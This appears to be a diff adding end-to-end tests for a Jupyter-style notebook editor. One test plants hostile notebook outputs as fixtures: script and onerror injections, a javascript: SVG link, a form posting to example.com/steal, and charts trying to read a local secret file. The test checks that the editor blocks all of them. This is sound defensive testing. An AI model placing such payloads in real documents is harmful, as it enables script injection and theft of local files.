@@ -1,0 +1,321 @@
+/**
+ * What comes from outside: hostile outputs that try to run code, navigate, submit or read local
+ * files; files from other tools that must come back unchanged where nobody edited them; and a kernel
+ * that floods one cell with flushed prints while the user types in another.
+ */
+import { afterEach, expect, onTestFailed, test } from "vitest";
+import { execFileSync } from "node:child_process";
+import { readFileSync, statSync, writeFileSync } from "node:fs";
+import { tmpdir } from "node:os";
+import { join } from "node:path";
+import type { Locator, Page } from "playwright-core";
+import { openFolder, startZarvo, treeItem, type Session } from "./harness";
+import { parseNotebook } from "../src/notebook/format/parse";
+import { serializeNotebook } from "../src/notebook/format/serialize";
+
+let session: Session | undefined;
+
+/** Kernels start slowly on a loaded machine. */
+const KERNEL_SCENARIO_MS = 240_000;
+
+afterEach(async () => {
+  await session?.close();
+  session = undefined;
+}, KERNEL_SCENARIO_MS);
+
+/** Starts the application on an empty workspace; `files` are written before the folder is opened. */
+async function start(name: string): Promise<Session> {
+  session = await startZarvo({ dialogs: ({ workspace }) => [workspace] });
+  const current = session;
+  onTestFailed(async () => {
+    await current.page.screenshot({ path: join(tmpdir(), `zarvo-foreign-failure-${name}.png`) }).catch(() => {});
+    console.error(`page errors: ${current.pageErrors.join("\n")}\nhost: ${current.stderr().slice(-3000)}`);
+  });
+  return current;
+}
+
+async function openNotebook(s: Session, name: string): Promise<Page> {
+  await openFolder(s);
+  await treeItem(s, name).click();
+  await s.page.getByTestId("notebook-view").waitFor();
+  return s.page;
+}
+
+const EDIT = "\n# edited";
+
+/**
+ * Checks that opening changed nothing, then appends a comment to a code cell (the first unless
+ * given; saving needs an edit) and saves with the key binding until the file on disk was replaced.
+ */
+async function editAndSave(page: Page, path: string, cell: Locator = page.getByTestId("code-cell").first()) {
+  await page.getByTestId("markdown-cell").first().locator(".ProseMirror").waitFor();
+  await cell.locator(".cm-content").waitFor();
+  await expect(page.getByLabel("Unsaved changes").count()).resolves.toBe(0);
+  const before = statSync(path);
+  await cell.locator(".cm-content").click();
+  await page.keyboard.press("Control+End");
+  await page.keyboard.type(EDIT);
+  await page.getByLabel("Unsaved changes").waitFor();
+  await page.getByTestId("notebook-view").locator("[data-notebook-scroll]").focus();
+  await page.keyboard.press("Control+s");
+  await page.getByLabel("Unsaved changes").waitFor({ state: "detached" });
+  await expect
+    .poll(() => {
+      const now = statSync(path);
+      return now.ino !== before.ino || now.mtimeMs !== before.mtimeMs;
+    })
+    .toBe(true);
+}
+
+const python = (script: string, ...args: string[]) => execFileSync("/usr/bin/python3", ["-c", script, ...args], { encoding: "utf8", stdio: "pipe" });
+
+/** nbformat's own validator accepts the file. */
+const validate = (path: string) => python("import nbformat, sys; nbformat.validate(nbformat.read(sys.argv[1], 4))", path);
+
+/**
+ * nbformat reads both files as the same notebook, apart from the cell ids and minor version that
+ * writing ids brings, once the original's first code cell has the edit.
+ */
+const SAME_NOTEBOOK = `
+import json, sys, nbformat
+def load(p, edit=None):
+    nb = nbformat.read(p, 4)
+    if edit:
+        code = next(c for c in nb.cells if c.cell_type == "code")
+        code.source += edit
+    nb.pop("nbformat_minor")
+    for c in nb.cells:
+        c.pop("id", None)
+    return json.loads(json.dumps(nb, sort_keys=True))
+a, b = load(sys.argv[1], sys.argv[3]), load(sys.argv[2])
+if a != b:
+    sys.exit("differ:\\n%s\\n%s" % (json.dumps(a, indent=1, sort_keys=True), json.dumps(b, indent=1, sort_keys=True)))
+`;
+
+test("a hostile notebook runs no script, navigates nowhere, submits nothing and reads no file", async () => {
+  const s = await start("hostile");
+  const { page, workspace } = s;
+  const secret = join(workspace, "secret.csv");
+  writeFileSync(secret, "a,b\n1,2\n");
+  const origin = new URL(s.url).origin;
+
+  // Everything the page asks for, and every call the page makes to the host, from a fresh load on.
+  const requests: string[] = [];
+  const sent: string[] = [];
+  page.on("request", (r) => requests.push(r.url()));
+  page.on("websocket", (ws) => ws.on("framesent", (f) => typeof f.payload === "string" && sent.push(f.payload)));
+  await page.reload();
+
+  const html = [
+    "<script>window.__pwned = 'script'</script>",
+    '<img src="nowhere.png" onerror="window.__pwned = \'onerror\'">',
+    '<a id="away" href="https://example.com/away">away</a>',
+    '<a id="popup" href="https://example.com/popup" target="_blank">popup</a>',
+    '<form id="steal" action="https://example.com/steal" method="post"><input name="q" value="secret"><button id="go">go</button></form>',
+    '<iframe src="https://example.com/frame"></iframe>',
+    '<svg><a href="javascript:window.__pwned=\'svg\'"><text id="svglink" y="20">svg link</text></a></svg>',
+  ].join("");
+  const vegaLite = (url: string) => ({
+    "application/vnd.vegalite.v5+json": {
+      $schema: "https://vega.github.io/schema/vega-lite/v5.json",
+      data: { url, format: { type: "csv" } },
+      mark: "bar",
+      encoding: { x: { field: "a", type: "quantitative" }, y: { field: "b", type: "quantitative" } },
+    },
+  });
+  const display = (data: Record<string, unknown>) => ({ output_type: "display_data", data, metadata: {} });
+  const vegaUrls = [`file://${secret}`, "secret.csv", `${origin}/asset/${encodeURIComponent(secret)}`];
+  writeFileSync(
+    join(workspace, "hostile.ipynb"),
+    JSON.stringify({
+      cells: [
+        { cell_type: "code", id: "h", source: "", metadata: {}, execution_count: 1, outputs: [display({ "text/html": html, "text/plain": "html" })] },
+        { cell_type: "code", id: "v", source: "", metadata: {}, execution_count: 2, outputs: vegaUrls.map((u) => display(vegaLite(u))) },
+        { cell_type: "markdown", id: "m", source: "Text <img src=\"nowhere2.png\" onerror=\"window.__pwned = 'markdown'\"> <script>window.__pwned = 'md script'</script>", metadata: {} },
+      ],
+      metadata: {},
+      nbformat: 4,
+      nbformat_minor: 5,
+    }),
+  );
+
+  await openNotebook(s, "hostile.ipynb");
+  const pageUrl = page.url();
+  const output = page.getByTestId("code-cell").nth(0).locator(".notebook-html-output");
+  await output.waitFor();
+  await output.locator("#away").click();
+  await output.locator("#popup").click();
+  await output.locator("#go").click();
+  await output.locator("#svglink").click();
+  await output.locator("#steal").evaluate((form) => (form as HTMLFormElement).requestSubmit());
+
+  const charts = page.getByTestId("code-cell").nth(1).locator('[data-output="vega"]');
+  await expect.poll(() => charts.allTextContents(), { timeout: 30_000 }).toEqual(vegaUrls.map(() => expect.stringMatching(/^Vega render error: /)));
+
+  // Web links went to the opener (which this host only records) and nowhere else.
+  await expect.poll(() => sent.filter((f) => f.includes("plugin:opener|open_url")).length).toBe(2);
+  const opened = sent.filter((f) => f.includes("plugin:opener|open_url")).map((f) => JSON.stringify(f));
+  expect(opened.join()).toContain("https://example.com/away");
+  expect(opened.join()).toContain("https://example.com/popup");
+  expect(page.url()).toBe(pageUrl);
+  expect(page.context().pages()).toHaveLength(1);
+
+  await expect(page.evaluate(() => (window as unknown as { __pwned?: string }).__pwned)).resolves.toBeUndefined();
+  await expect(output.evaluate((el) => el.shadowRoot!.querySelectorAll("script, iframe, [onerror], [href^='javascript']").length)).resolves.toBe(0);
+  await expect(page.locator('[data-testid="markdown-cell"] script, [data-testid="markdown-cell"] [onerror]').count()).resolves.toBe(0);
+
+  // Neither the form's target, the frame nor any form of the local file was ever asked for.
+  const leaked = [...requests, ...s.blockedRequests].filter((u) => u.includes("example.com") || u.includes("secret"));
+  expect(leaked).toEqual([]);
+  expect(sent.filter((f) => f.includes("secret.csv"))).toEqual([]);
+});
+
+// Files as other tools write them: texts as line arrays, no ids before 4.5, attachments, HTML and
+// fenced code in Markdown, metadata this application does not know.
+const markdownWithHtml = ["# Title\n", "\n", "Some <b>bold</b> and <span style=\"color:red\">red</span>.\n", "\n", "```python\n", "def f(x):\n", "    return x  # kept\n", "```\n", "\n", "* one\n", "* two"];
+const codeCell = (extra: Record<string, unknown> = {}) => ({
+  cell_type: "code",
+  execution_count: 7,
+  metadata: { collapsed: false, scrolled: true, tags: ["t"] },
+  outputs: [
+    { output_type: "stream", name: "stdout", text: ["line 1\n", "line 2\n"] },
+    { output_type: "execute_result", execution_count: 7, metadata: {}, data: { "text/plain": ["<table>\n", "rows"], "text/html": ["<table>\n", "<tr><td>1</td></tr>\n", "</table>"] } },
+    { output_type: "error", ename: "ValueError", evalue: "bad", traceback: ["\u001b[31mValueError\u001b[0m: bad"] },
+  ],
+  source: ["import os\n", "print('line 1')\n", "print('line 2')"],
+  ...extra,
+});
+const language = { kernelspec: { name: "python3", display_name: "Python 3", language: "python" }, language_info: { name: "python", version: "3.11.2" } };
+
+const FOREIGN: { name: string; file: object; indent: number }[] = [
+  {
+    name: "v40.ipynb",
+    indent: 1,
+    file: { cells: [{ cell_type: "markdown", metadata: {}, source: markdownWithHtml }, codeCell(), { cell_type: "raw", metadata: {}, source: ["raw\n", "text"] }], metadata: language, nbformat: 4, nbformat_minor: 0 },
+  },
+  {
+    name: "v44.ipynb",
+    indent: 2,
+    file: {
+      cells: [
+        { cell_type: "markdown", metadata: { tags: [] }, source: [...markdownWithHtml, "\n", "\n", "![pic](attachment:pic.png)"], attachments: { "pic.png": { "image/png": "iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mNk+M9QDwADhgGAWjR9awAAAABJRU5ErkJggg==" } } },
+        codeCell({ outputs: [{ output_type: "display_data", metadata: { "image/png": { width: 20 } }, data: { "image/png": "iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mNk+M9QDwADhgGAWjR9awAAAABJRU5ErkJggg==\n", "text/plain": ["<Figure>"] } }] }),
+      ],
+      metadata: { ...language, toc: { number_sections: true } },
+      nbformat: 4,
+      nbformat_minor: 4,
+    },
+  },
+];
+
+test.each(FOREIGN)("$name from another tool opens unchanged and saves with one edit as the same notebook otherwise", async ({ name, file, indent }) => {
+  const s = await start(name);
+  const path = join(s.workspace, name);
+  const original = join(s.home, name);
+  const text = JSON.stringify(file, null, indent) + "\n";
+  writeFileSync(path, text);
+  writeFileSync(original, text);
+  validate(original);
+
+  const page = await openNotebook(s, name);
+  await editAndSave(page, path);
+  validate(path);
+  python(SAME_NOTEBOOK, original, path, EDIT);
+  const saved = JSON.parse(readFileSync(path, "utf8"));
+  expect(saved.nbformat_minor).toBe(5);
+  // Untouched Markdown keeps its exact text, HTML and fenced code included.
+  expect(saved.cells[0].source).toBe((file as { cells: { source: string[] }[] }).cells[0].source.join(""));
+  expect(new Set(saved.cells.map((c: { id: string }) => c.id)).size).toBe(saved.cells.length);
+});
+
+test("a notebook in the form this application writes comes back byte for byte apart from its one edit", async () => {
+  const s = await start("canonical");
+  const name = "canonical.ipynb";
+  const path = join(s.workspace, name);
+  const parsed = parseNotebook(JSON.stringify(FOREIGN[1].file));
+  if (!parsed.ok) throw new Error(parsed.error);
+  const text = serializeNotebook(parsed.model, parsed.meta, parsed.outputs);
+  writeFileSync(path, text);
+  const page = await openNotebook(s, name);
+  await editAndSave(page, path);
+  const source = JSON.stringify("import os\nprint('line 1')\nprint('line 2')");
+  expect(text).toContain(source);
+  expect(readFileSync(path, "utf8")).toBe(text.replace(source, JSON.stringify(JSON.parse(source) + EDIT)));
+  validate(path);
+});
+
+test("a long notebook builds editors near the view only; far cells still edit and save intact", async () => {
+  const s = await start("long");
+  const cells = Array.from({ length: 160 }, (_, i) =>
+    i % 2 === 0
+      ? { cell_type: "markdown", id: `m${i}`, metadata: {}, source: `## Part ${i}\n\nText with <b>html</b> and \`code\`.` }
+      : { cell_type: "code", id: `c${i}`, metadata: {}, execution_count: i, source: `x = ${i}\nprint(x)`, outputs: [{ output_type: "stream", name: "stdout", text: `${i}\n` }] },
+  );
+  const path = join(s.workspace, "long.ipynb");
+  writeFileSync(path, JSON.stringify({ cells, metadata: language, nbformat: 4, nbformat_minor: 5 }));
+  const page = await openNotebook(s, "long.ipynb");
+  await page.getByTestId("code-cell").first().locator(".cm-content").waitFor();
+  await expect(page.getByTestId("code-cell").count()).resolves.toBe(80);
+  const editors = await page.locator('[data-testid="code-cell"] .cm-editor').count();
+  expect(editors).toBeGreaterThan(0);
+  expect(editors).toBeLessThan(80);
+  await expect(page.getByTestId("code-cell").last().locator(".cm-editor").count()).resolves.toBe(0);
+  // Not built yet, the last cell already shows its source.
+  await expect(page.getByTestId("code-cell").last().getByTestId("cell-source").textContent()).resolves.toBe("x = 159\nprint(x)");
+
+  await page.locator("[data-notebook-scroll]").evaluate((el) => (el.scrollTop = el.scrollHeight));
+  const last = page.getByTestId("code-cell").last();
+  await last.locator(".cm-content").waitFor();
+  await last.locator('[data-output="stream"]').waitFor();
+  await editAndSave(page, path, last);
+  validate(path);
+  const saved = JSON.parse(readFileSync(path, "utf8"));
+  expect(saved.cells.at(-1).source).toBe(`x = 159\nprint(x)${EDIT}`);
+  expect(saved.cells.slice(0, -1).map((c: { source: string }) => c.source)).toEqual(cells.slice(0, -1).map((c) => c.source));
+  expect(saved.cells.slice(0, -1).map((c: { outputs?: unknown }) => c.outputs)).toEqual(cells.slice(0, -1).map((c) => c.outputs));
+});
+
+const LINES = 20_000;
+const TYPED = "total = sum(range(10))  # typed while the flood runs\nprint(total)";
+
+test("twenty thousand flushed prints all arrive while another cell is edited", async () => {
+  const notebook = {
+    cells: [
+      { cell_type: "code", id: "typing", source: "", metadata: {}, outputs: [], execution_count: null },
+      { cell_type: "code", id: "flood", source: `for i in range(${LINES}):\n    print(i, flush=True)`, metadata: {}, outputs: [], execution_count: null },
+    ],
+    metadata: { kernelspec: { name: "python3", display_name: "Python 3", language: "python" } },
+    nbformat: 4,
+    nbformat_minor: 5,
+  };
+  const s = await start("flood");
+  writeFileSync(join(s.workspace, "flood.ipynb"), JSON.stringify(notebook));
+  const page = await openNotebook(s, "flood.ipynb");
+  await page.getByRole("button", { name: "Select kernel" }).click();
+  await page.getByTestId("kernel-offer").filter({ hasText: "/usr/bin/python3" }).first().click({ timeout: 60_000 });
+  await page.locator('[data-testid=kernel-status][data-status="idle"]').waitFor({ timeout: 90_000 });
+
+  // The edited cell sits above the flood, so the growing output never moves it.
+  const typing = page.getByTestId("code-cell").nth(0);
+  const flood = page.getByTestId("code-cell").nth(1);
+  await flood.getByTitle("Run cell").click();
+  await flood.locator('[data-output="stream"]').first().waitFor({ timeout: 30_000 });
+  await typing.locator(".cm-content").click();
+  await page.keyboard.type(TYPED, { delay: 5 });
+  // The typing must have happened while the cell still ran, or the test shows nothing.
+  const typedWhileRunning = await flood.getByTestId("cell-duration").count();
+
+  await flood.getByTestId("cell-duration").waitFor({ timeout: 180_000 });
+  const streamed = (await flood.locator('[data-output="stream"]').allTextContents()).join("");
+  const lines = streamed.split("\n");
+  expect(lines.pop()).toBe("");
+  expect(lines.length).toBe(LINES);
+  expect(lines.at(-1)).toBe(String(LINES - 1));
+  expect(lines.every((line, i) => line === String(i))).toBe(true);
+
+  const typed = await typing.locator(".cm-line").allTextContents();
+  expect(typed.join("\n")).toBe(TYPED);
+  expect(typedWhileRunning).toBe(0);
+  const source = await flood.locator(".cm-line").allTextContents();
+  expect(source.join("\n")).toBe(notebook.cells[1].source);
+}, KERNEL_SCENARIO_MS);
